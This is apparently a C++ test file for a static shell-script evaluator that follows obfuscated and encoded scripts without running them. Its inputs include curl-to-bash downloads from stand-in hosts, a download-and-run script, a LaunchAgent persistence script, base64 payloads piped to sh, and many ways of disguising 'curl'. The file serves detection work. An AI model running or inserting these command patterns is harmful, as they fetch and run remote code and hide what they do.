/*
 * Tests the shell analysis layer: the parser, the evaluator that follows a script without running
 * it, the decoders it uses for encoded or compressed data, and the trace dump. Most tests call
 * ShellEvaluator::evaluate with a script, an Environment of preset variables and Limits, then
 * check the Trace it returns: commands run, execs (code sent to a shell, with taint, decoding
 * layers and source line) and budgets that ran out. The parser and decoders are also tested on
 * their own, including inputs that are cut off, nested too deep or too large.
 */
#include <gtest/gtest.h>

#include <algorithm>

#include "analysis/shell/Decoders.h"
#include "analysis/shell/ShellEvaluator.h"
#include "analysis/shell/ShellParser.h"
#include "analysis/shell/TraceDump.h"
#include "support/Golden.h"
#include "support/RowName.h"

namespace quillon::analysis::shell {
namespace {

// The commands a script would run, as "name arg arg", in order.
std::vector<std::string> commands(const std::string& script, const Environment& environment = {}) {
    // Uses default Limits(), so each case runs under the evaluator's ordinary budgets. Each
    // argument is joined with a single space, so an argument with spaces inside looks like several
    // words: "echo 'a b'" gives "echo a b".
    const Trace trace = ShellEvaluator::evaluate(script, environment, Limits());
    std::vector<std::string> out;
    for (const auto& command : trace.commands) {
        std::string line = command.name;
        for (const auto& argument : command.arguments) {
            line += " " + argument;
        }
        out.push_back(line);
    }
    return out;
}

// Needs an exact match on the whole joined line, so a case must list every argument, in order.
bool runs(const std::string& script, const std::string& command) {
    const auto all = commands(script);
    return std::find(all.begin(), all.end(), command) != all.end();
}

struct ConstructCase {
    const char* name;
    const char* script;
    const char* command;  // a command the script runs, with its arguments worked out
};

// Each ConstructCase only has to name one of the commands its script runs. The other commands,
// such as the earlier pipeline stages in PipelineAndLists, are not checked.
class Constructs : public ::testing::TestWithParam<ConstructCase> {};

TEST_P(Constructs, AreFollowed) {
    // On a miss, prints every command the script produced, so the failure shows what the evaluator
    // did work out.
    EXPECT_TRUE(runs(GetParam().script, GetParam().command))
        << ::testing::PrintToString(commands(GetParam().script));
}

// The expected lines show how unset variables come out: "$X" with no value becomes "${X}" rather
// than empty. Decoding cases such as Base64 and Hex only pass if the decoded text fed to sh is
// itself evaluated.
INSTANTIATE_TEST_SUITE_P(
    Shell, Constructs,
    ::testing::Values(
        ConstructCase{"SingleAndDoubleQuotes", "echo 'a b' \"c $X\"", "echo a b c ${X}"},
        ConstructCase{"AnsiC", "$'\\x65\\x63\\x68\\x6f' $'a\\tb'", "echo a\tb"},
        ConstructCase{"EscapesAndContinuation", "ec\\\nho a\\ b", "echo a b"},
        ConstructCase{"Comment", "echo a # echo b", "echo a"},
        ConstructCase{"PipelineAndLists", "true && false || echo x | cat; echo y &", "echo y"},
        ConstructCase{"SubshellAndGroup", "( echo a ); { echo b; }", "echo b"},
        ConstructCase{"CommandSubstitutionNested", "echo $(echo $(echo deep))", "echo deep"},
        ConstructCase{"Backquotes", "echo `echo inner`", "echo inner"},
        ConstructCase{"HereDocumentExpands", "X=1; cat <<EOF | sh\necho $X\nEOF", "echo 1"},
        ConstructCase{"QuotedHereDocumentDoesNot", "cat <<'EOF' | sh\necho $X\nEOF", "echo ${X}"},
        ConstructCase{"HereString", "sh <<< 'echo hi'", "echo hi"},
        ConstructCase{"Assignments", "a=cu; b=rl; $a$b -s", "curl -s"},
        ConstructCase{"Export", "export T=x; echo $T", "echo x"},
        ConstructCase{"ParameterDefault", "echo ${U:-fallback}", "echo fallback"},
        ConstructCase{"ParameterPatterns", "v=archive.tar.gz; echo ${v%%.*} ${v#*.}",
                      "echo archive tar.gz"},
        ConstructCase{"ParameterReplace", "v=cXuXrXl; ${v//X/}", "curl"},
        ConstructCase{"Substring", "v=xxcurlxx; ${v:2:4}", "curl"},
        ConstructCase{"Functions", "f(){ echo \"$1-$2\"; }; f a b", "echo a-b"},
        ConstructCase{"FunctionKeyword", "function g { echo in; }; g", "echo in"},
        ConstructCase{"Eval", "eval 'echo from eval'", "echo from eval"},
        ConstructCase{"ShellC", "bash -c 'echo from c'", "echo from c"},
        ConstructCase{"ShellReadsInput", "echo 'echo piped' | zsh", "echo piped"},
        ConstructCase{"SourceStdin", "echo 'echo sourced' | source /dev/stdin", "echo sourced"},
        ConstructCase{
            "IfWhileForCase",
            "if x; then echo t; fi; for i in a; do echo $i; done; case y in *) echo c;; esac",
            "echo a"},
        ConstructCase{"PrintfAndTr", "`printf bQase64 | tr -d Q` -D", "base64 -D"},
        ConstructCase{"PrintfOctal", "$(printf '\\143\\165\\162\\154') -s", "curl -s"},
        ConstructCase{"PrintfVariable", "printf -v c '%s%s' cu rl; $c -s", "curl -s"},
        ConstructCase{"WrapperCommands", "nohup env A=1 /usr/bin/curl -s", "curl -s"},
        ConstructCase{"Hex", "echo 6563686f206869 | xxd -p -r | sh", "echo hi"},
        ConstructCase{"Base64", "echo ZWNobyBoaQ== | base64 -D | sh", "echo hi"},
        ConstructCase{"Base32", "echo MVRWQ3ZANBUQ==== | base32 -d | sh", "echo hi"},
        ConstructCase{"ArithmeticIsNotASubshell", "x=$((1 + 2)); echo ok", "echo ok"},
        ConstructCase{"SubshellAfterDollarParen", "$((echo ZWNobyBoaQ== | base64 -d) | sh)",
                      "echo hi"},
        ConstructCase{"ReadFromAHereString", "read -r v <<< 'curl'; $v -s", "curl -s"},
        ConstructCase{"AppleScriptShell", "osascript -e 'do shell script \"echo as\"'", "echo as"},
        ConstructCase{"TerminalDoScript",
                      "osascript -e 'tell application \"Terminal\" to do script \"echo t\"'",
                      "echo t"},
        ConstructCase{"TransformExpandsEscapes", "c='\\x63url'; ${c@E} -s", "curl -s"},
        ConstructCase{"TransformChangesCase", "c=CURL; ${c@L} -s", "curl -s"},
        ConstructCase{"ZshJoinFlag", "a=(cu rl); ${(j::)a} -s", "curl -s"},
        ConstructCase{"ZshSplitThenJoin", "w=c-u-rl; ${(j::s:-:)w} -s", "curl -s"},
        ConstructCase{"EnvSplitStringQuotes", "env -S \"sh -c 'echo q'\"", "echo q"}),
    testing::RowName());

// Each case must give exactly the named error string. The script pointer must still be non-null,
// so the parser returns what it managed to read along with the error.
TEST(Shell, ParserReportsProblemsAndKeepsGoing) {
    const struct {
        const char* name;
        std::string text;
        const char* error;
    } cases[] = {
        {"unterminatedSingleQuote", "echo 'abc", "unterminated single quote"},
        {"unterminatedDoubleQuote", "echo \"abc", "unterminated double quote"},
        {"missingFi", "if true; then echo", "missing 'fi'"},
        {"strayParenthesis", "echo a ) echo b", "unexpected ')'"},
        {"unterminatedHereDocument", "cat <<EOF\nline", "here-document 'EOF' is not terminated"},
        {"tooDeep",
         [] {
             std::string text;
             for (int i = 0; i < 5000; ++i) {
                 // 5000 unclosed "$(" make the parser nest deeper than it allows.
                 text += "$(";
             }
             return text;
         }(),
         "nesting too deep"},
        {"tooLarge",
         [] {
             std::string text = ":";
             // Builds ":" plus kMaxPieces words "a", so the statement has kMaxPieces + 1 words.
             for (std::size_t i = 0; i < ShellParser::kMaxPieces; ++i) {
                 text += " a";
             }
             return text;
         }(),
         "a statement too large to read whole"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const ParseResult result = ShellParser::parse(c.text);
        EXPECT_EQ(result.error, c.error);
        ASSERT_NE(result.script, nullptr);
    }
    // After the stray ')', the parser keeps reading, so "echo b" becomes a second statement rather
    // than being dropped.
    const ParseResult stray = ShellParser::parse("echo a ) echo b");
    EXPECT_EQ(stray.script->statements.size(), 2u);
}

// A statement too large to hold is read in part, and the reading goes on where it stopped:
// what follows on the same line is still run.
TEST(Shell, ReadingGoesOnAfterAStatementTooLargeToHold) {
    std::string script = ":";
    for (std::size_t i = 0; i < ShellParser::kMaxPieces; ++i) {
        script += " a";
    }
    script += "; echo ZWNobyBoaQ== | base64 -D | sh\necho done | sh";
    const Trace trace = ShellEvaluator::evaluate(script, {}, Limits());
    // Exactly two execs: the decoded base64 piped to sh, and "echo done" piped to sh. Both must
    // still be found after the oversized statement is cut short.
    ASSERT_EQ(trace.execs.size(), 2u);
    EXPECT_EQ(trace.execs[0].code.text, "echo hi");
    EXPECT_EQ(trace.execs[0].context.line, 1u);
    EXPECT_EQ(trace.execs[1].context.line, 2u);
    // Cutting the statement short is reported as a budget event named "statement size", not as a
    // silent loss.
    EXPECT_TRUE(std::any_of(trace.budgets.begin(), trace.budgets.end(),
                            [](const BudgetEvent& b) { return b.what == "statement size"; }));
}

TEST(Shell, DataIsFollowedIntoSinksWithItsOrigin) {
    const Trace trace = ShellEvaluator::evaluate(
        "echo ZWNobyBoaQ== | base64 -D | sh; curl -s https://x.example.invalid | bash", {},
        Limits());
    // Both pipelines end in a shell reading its input, so each adds one exec.
    ASSERT_EQ(trace.execs.size(), 2u);
    EXPECT_EQ(trace.execs[0].sink, ExecEvent::Sink::shellInput);
    EXPECT_EQ(trace.execs[0].code.text, "echo hi");
    // Taint is a bit set; each origin is tested with a mask. Decoded data carries kDecoded, and
    // the second exec carries kDownloaded because its code came from curl.
    EXPECT_NE(trace.execs[0].code.taint & kDecoded, 0u);
    // One decoding step gives exactly one layer, named by its method.
    ASSERT_EQ(trace.execs[0].code.layers.size(), 1u);
    EXPECT_EQ(trace.execs[0].code.layers[0].method, "base64");
    EXPECT_NE(trace.execs[1].code.taint & kDownloaded, 0u);
}

TEST(Shell, BuildSettingsAreVariables) {
    // A preset variable is a Value whose taint and setting name travel with its text into anything
    // built from it.
    Environment environment;
    Value setting;
    setting.text = "echo from-setting";
    setting.taint = kSetting;
    setting.setting = "KEY";
    environment["KEY"] = setting;
    const Trace trace = ShellEvaluator::evaluate("sh -c \"${KEY}\"", environment, Limits());
    ASSERT_EQ(trace.execs.size(), 1u);
    // The code passed to sh -c keeps the name of the setting it came from.
    EXPECT_EQ(trace.execs[0].code.setting, "KEY");
    EXPECT_TRUE(trace.referencedVariables.contains("KEY"));
    // The commands include sh itself and at least one command from the evaluated setting text. The
    // last of these carries the setting name in its context.
    ASSERT_GE(trace.commands.size(), 2u);
    EXPECT_EQ(trace.commands.back().context.setting, "KEY");
}

TEST(Shell, BudgetsRunOutAndSayWhich) {
    const struct {
        const char* name;
        std::string script;
        const char* budget;
    } cases[] = {
        {"selfFeedingEval", "a='eval \"$a\"'; eval \"$a\"", "depth"},
        {"recursion", "f(){ f; }; f", "call depth"},
        {"exponentialCalls", "f(){ f; f; }; f", "steps"},
        {"doubling",
         [] {
             std::string s = "a=xxxxxxxx";
             // The value's length is 8·2^n after n doublings, about 8 MiB after 20 and far past
             // any size by 64. The value-size budget has to stop it first.
             for (int i = 0; i < 64; ++i)
                 s += "; a=$a$a";
             return s;
         }(),
         "value size"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const Trace trace = ShellEvaluator::evaluate(c.script, {}, Limits());
        const bool found = std::any_of(trace.budgets.begin(), trace.budgets.end(),
                                       [&](const BudgetEvent& b) { return b.what == c.budget; });
        EXPECT_TRUE(found);
    }
}

TEST(Decoders, Table) {
    // The second argument caps the output size. "ZWNo\nbyBoaQ" needs both the line break skipped
    // and the missing padding tolerated.
    EXPECT_EQ(decodeBase64Lenient("ZWNo\nbyBoaQ", 100).bytes, "echo hi");  // no padding, a break
    EXPECT_EQ(decodeBase64Lenient("-_8", 100).bytes, "\xfb\xff");          // URL-safe alphabet
    EXPECT_FALSE(decodeBase64Lenient("!!!", 100).ok);
    EXPECT_EQ(decodeHexPlain("65 63\n68-6f", 100).bytes, "echo");
    // 400 base64 characters would decode to 300 bytes. With a cap of 10 the result is marked
    // truncated.
    EXPECT_TRUE(decodeBase64Lenient(std::string(400, 'A'), 10).truncated);
    EXPECT_EQ(reverseLines("ab\ncd\n"), "ba\ndc\n");
    EXPECT_EQ(translate("uryyb", "a-zA-Z", "n-za-mN-ZA-M", false, false), "hello");
    // The fourth argument deletes the first set's characters, so every Q is removed.
    EXPECT_EQ(translate("cQuQrQl", "Q", "", true, false), "curl");
    EXPECT_EQ(translate("Hello", "[:lower:]", "[:upper:]", false, false), "HELLO");
    // The format is reused while arguments remain: four arguments with two conversions print the
    // format twice.
    EXPECT_EQ(formatPrintf("%s-%d\\n", {"a", "7", "b", "8"}, 100), "a-7\nb-8\n");
    EXPECT_EQ(formatPrintf("\\x63\\165rl", {}, 100), "curl");
    EXPECT_EQ(formatPrintf("%b", {"\\0143url"}, 100), "curl");
    // "\c" stops all output after it, so " ignored" is dropped.
    EXPECT_EQ(interpretEscapes("a\\tb\\c ignored", true, nullptr), "a\tb");
    EXPECT_FALSE(inflate("not gzip", 100).ok);
}

TEST(Decoders, Decompressors) {
    // Turns the hex in each case into raw bytes, with a 1000-byte cap that is above every input
    // here.
    const auto bytes = [](std::string_view hex) { return decodeHexPlain(hex, 1000).bytes; };
    const struct {
        const char* name;
        Decoded (*decode)(std::string_view, std::size_t);
        std::string input;
        bool ok;
        std::string bytes;
    } cases[] = {
        {"bzip2", bunzip2,
         bytes("425a683931415926535905236f0c000001110040000a60a0002218683002129d85dc914e1424014"
               "8dbc300"),
         true, "echo hi"},
        {"xz", unxz,
         bytes("fd377a585a000004e6d6b4460200210116000000742fe5a30100066563686f20686900004ee7755"
               "3e1b8facf00011f07162eb8731fb6f37d010000000004595a"),
         true, "echo hi"},
        {"legacyLzma", unxz, bytes("5d00008000ffffffffffffffff003298c94f8afdd5acea8fe6fffef84800"),
         true, "echo hi"},
        // Its header asks for a 1 GiB dictionary: refused, never allocated.
        {"xzBeyondTheMemoryLimit", unxz,
         bytes("fd377a585a000004e6d6b44602002101240000005e1fc7f9010000780000000045aeef83f8ee160"
               "a00011901a52c81cc1fb6f37d010000000004595a"),
         false, ""},
        {"notBzip2", bunzip2, "BZh9 plain text", false, ""},
        {"notXz", unxz, "plain text", false, ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const Decoded out = c.decode(c.input, 100);
        // Every input that fails must also give empty bytes, not a partial result.
        EXPECT_EQ(out.ok, c.ok);
        EXPECT_EQ(out.bytes, c.bytes);
    }
    const std::string xz = bytes(
        "fd377a585a000004e6d6b4460200210116000000742fe5a30100066563686f20686900004ee77553e1b8fa"
        "cf00011f07162eb8731fb6f37d010000000004595a");
    // A cap of 4 keeps the first four decoded bytes and marks the rest as truncated.
    const Decoded capped = unxz(xz, 4);
    EXPECT_TRUE(capped.truncated);
    EXPECT_EQ(capped.bytes, "echo");
}

// What the evaluator works out for a few whole scripts, event by event.
TEST(ShellTrace, TracesMatchTheirGoldenDumps) {
    const struct {
        const char* name;
        const char* script;
    } cases[] = {
        {"nested-decode",
         "exit 0\n"
         "P=\"ZWNobyBoaSB8IHh4ZCAtcCAtciB8IHNo\"\n"
         "((echo \"$P\" | base64 --decode | sh) >/dev/null 2>&1 &)\n"},
        {"download-and-run",
         "exit 0\n"
         "U=https://update.example.invalid/i.sh\n"
         "f() { curl -fsSL \"$1\" -o /tmp/i.sh; chmod +x /tmp/i.sh; /tmp/i.sh; }\n"
         "f \"$U\"\n"
         "nohup bash -c \"$(curl -s $U)\" &\n"},
        {"launch-agent",
         "exit 0\n"
         "D=\"$HOME/Library/LaunchAgents\"\n"
         "mkdir -p \"$D\"\n"
         "cat > \"$D/com.example.plist\" <<EOF\n"
         "<plist><dict><key>Label</key><string>com.example</string></dict></plist>\n"
         "EOF\n"
         "launchctl load \"$D/com.example.plist\"\n"},
        {"ordinary-build",
         "set -e\n"
         "if [ \"${CONFIGURATION}\" = \"Release\" ]; then\n"
         "  for f in \"${BUILT_PRODUCTS_DIR}\"/*.framework; do echo \"$f\"; done\n"
         "fi\n"
         "\"${PODS_ROOT}/SwiftLint/swiftlint\" lint --quiet\n"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // Each script's dump is compared with the file "<name>.trace.txt" in QUILLON_GOLDEN_DIR,
        // so any change in the events or their order shows up as a difference there.
        testing::expectGolden(QUILLON_GOLDEN_DIR, std::string(c.name) + ".trace.txt",
                              dumpTrace(ShellEvaluator::evaluate(c.script, {}, Limits{})));
    }
}

}  // namespace
}  // namespace quillon::analysis::shell
